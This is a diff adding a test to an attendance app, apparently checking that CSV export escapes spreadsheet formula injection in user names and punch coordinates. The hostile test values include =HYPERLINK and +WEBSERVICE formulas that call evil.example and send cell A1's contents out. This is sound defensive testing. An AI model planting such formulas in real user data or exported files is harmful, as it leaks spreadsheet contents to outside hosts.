@@ -97,4 +97,56 @@ describe('attendance', () => {
       await admin.patch(`/staff/${id}`, { title: 'นาย' });
     }
   });
+
+  it("exports a phone user's own line breaks and formulas in name and position as plain cells", async () => {
+    const token = await s.phone.login();
+    const profile = (pairs: Array<[string, string]>) =>
+      s.phone.call('user_upddata01', [['drv_logintoken0', token], ...pairs]);
+    const hostileFirst = 'สมชาย\r=HYPERLINK("http://evil.example/?"&A1,"x")';
+    const hostileLast = 'ใจดี\n@SUM(1)\t+WEBSERVICE("http://evil.example")';
+    expect(
+      (
+        await profile([
+          ['user_namefirst', hostileFirst],
+          ['user_namelast', hostileLast],
+          ['user_tel0', '0812345678'],
+          ['user_email0', 'somchai@example.com'],
+        ])
+      )['dtData']![0]!['fnc_sts'],
+    ).toBe(1);
+    try {
+      const cards = (await s.phone.call('pisprsaction_load01', [['dev_logintoken0', token]]))['dtData1']!;
+      const lunch = cards.find((r) => r['ds_ds1t1text'] === 'พักกลางวัน')!['ds1_id0'];
+      const punched = await s.phone.call('pisprsaction_act01', [
+        ['dev_logintoken0', token],
+        ['act_id', String(lunch)],
+        ['act_latitude', '13.7\r\n=HYPERLINK("http://e.x")'],
+        ['act_longitude', '-100.5\n-1+1'],
+        ['act_picture0namefull', ''],
+      ]);
+      expect(punched['dtData']![0]!['fnc_sts']).toBe(1);
+      const text = (await dispatch.get(`/attendance.csv?month=${month}&personId=${demoPerson}`)).text;
+      const rows = parse(text, { bom: true }) as string[][];
+      // the header and the person's two punches, nothing that a line break started
+      expect(rows).toHaveLength(3);
+      const lunchRow = rows.find((r) => r[5] === 'พักกลางวัน')!;
+      expect(lunchRow[1]).toBe(
+        `นายสมชาย\r'=HYPERLINK("http://evil.example/?"&A1,"x") ใจดี\n'@SUM(1)\t'+WEBSERVICE("http://evil.example")`,
+      );
+      expect([lunchRow[6], lunchRow[7]]).toEqual([`13.7\r\n'=HYPERLINK("http://e.x")`, `'-100.5\n'-1+1`]);
+      // no line of any cell begins as a formula
+      for (const cell of rows.flat())
+        for (const line of cell.split(/[\r\n\t]/))
+          expect(line).not.toMatch(/^[=+@＝＋＠]|^-(?!\d+(\.\d+)?$)/);
+    } finally {
+      // the other tests expect the demo person's one punch and own name
+      await s.phone.db.run("DELETE FROM attendance_punches WHERE latitude LIKE '13.7%HYPERLINK%'");
+      await profile([
+        ['user_namefirst', 'สมชาย'],
+        ['user_namelast', 'ใจดี'],
+        ['user_tel0', '0812345678'],
+        ['user_email0', 'somchai@example.com'],
+      ]);
+    }
+  });
 });
